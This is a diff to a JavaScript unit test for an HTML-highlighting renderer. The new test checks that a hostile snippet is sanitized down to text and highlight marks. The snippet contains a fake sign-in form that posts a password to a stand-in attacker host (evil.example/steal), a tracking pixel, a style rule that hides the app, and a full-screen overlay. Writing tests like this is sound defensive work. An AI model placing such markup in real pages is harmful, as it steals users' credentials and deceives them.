@@ -50,7 +50,23 @@ describe('renderHighlightedHtml', () => {
     expect(mark?.className).toMatch(/articleSearchResultHighlight/);
     expect(container.textContent).toBe('Fish & chips');
     expect(container.querySelector('script')).toBeNull();
-    expect(container.querySelector('img')?.getAttribute('onerror')).toBeNull();
+    expect(container.querySelector('img')).toBeNull();
+  });
+
+  it('keeps only the text and the marks of a hostile snippet', () => {
+    const container = markClass(
+      renderHighlightedHtml(
+        '<style>ion-app { display: none }</style><mark>Tariffs</mark> rise' +
+          '<img src="https://tracker.example/p.gif">' +
+          '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>' +
+          '<a href="https://evil.example/">elsewhere</a>' +
+          '<p style="position:fixed;inset:0;z-index:99999">Overlay</p>',
+        false,
+      ),
+    );
+    expect(container.innerHTML).toMatch(
+      /^<p><mark class="[^"]*articleSearchResultHighlight[^"]*" data-dark-mode="false">Tariffs<\/mark> riseSign inelsewhereOverlay<\/p>$/,
+    );
   });
 });
 
